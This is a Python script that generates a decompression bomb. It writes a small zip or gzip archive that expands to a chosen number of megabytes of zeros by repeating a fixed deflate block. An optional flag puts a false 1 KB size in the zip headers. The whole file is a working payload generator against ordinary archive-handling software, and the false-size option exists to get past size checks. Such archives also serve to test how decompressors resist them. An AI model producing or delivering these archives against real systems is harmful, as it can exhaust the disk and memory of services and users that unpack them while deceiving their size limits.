#!/usr/bin/env python3
"""Makes an archive whose one file is MEGABYTES of zeros (a "zip bomb"), in seconds and a few
megabytes, without compressing the zeros: the deflate data of one megabyte, ended by a full
flush, is the same for every megabyte, so it is written that many times.

    zeros_archive.py OUT MEGABYTES [--gzip | --lying-size]

A zip names its file ZEROS.IMG and says its size in its headers (with --lying-size: 1 KB); a gzip
stream (--gzip) says it only in its trailer. The CRC is the zeros' own.
"""
import struct
import sys
import zlib

MEGABYTE = 1024 * 1024


def deflated_zeros(megabytes):
    """The raw deflate data of the zeros, and their CRC-32."""
    zeros = bytes(MEGABYTE)
    first = zlib.compressobj(9, zlib.DEFLATED, -15)
    head = first.compress(zeros) + first.flush(zlib.Z_FULL_FLUSH)
    again = first.compress(zeros) + first.flush(zlib.Z_FULL_FLUSH)
    end = first.flush(zlib.Z_FINISH)
    crc = 0
    for _ in range(megabytes):
        crc = zlib.crc32(zeros, crc)
    return head, again, end, crc


def main():
    out, megabytes = sys.argv[1], int(sys.argv[2])
    gzip = "--gzip" in sys.argv[3:]
    told = 1024 if "--lying-size" in sys.argv[3:] else None
    head, again, end, crc = deflated_zeros(megabytes)
    size = megabytes * MEGABYTE
    packed = len(head) + len(again) * (megabytes - 1) + len(end)
    with open(out, "wb") as f:
        def data():
            f.write(head)
            for _ in range(megabytes - 1):
                f.write(again)
            f.write(end)

        if gzip:
            f.write(b"\x1f\x8b\x08\x00\x00\x00\x00\x00\x02\x03")
            data()
            f.write(struct.pack("<II", crc, size & 0xFFFFFFFF))
            return
        if size >= 1 << 32:
            sys.exit("a zip of 4 GiB or more needs zip64, which this script does not write")
        if told is not None:
            size = told
        name = b"ZEROS.IMG"
        local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 8, 0, 0x21, crc, packed, size, len(name), 0)
        f.write(local + name)
        data()
        central = struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 20, 20, 0, 8, 0, 0x21, crc, packed, size,
                              len(name), 0, 0, 0, 0, 0, 0)
        at = f.tell()
        f.write(central + name)
        f.write(struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, 1, 1, len(central) + len(name), at, 0))


if __name__ == "__main__":
    main()
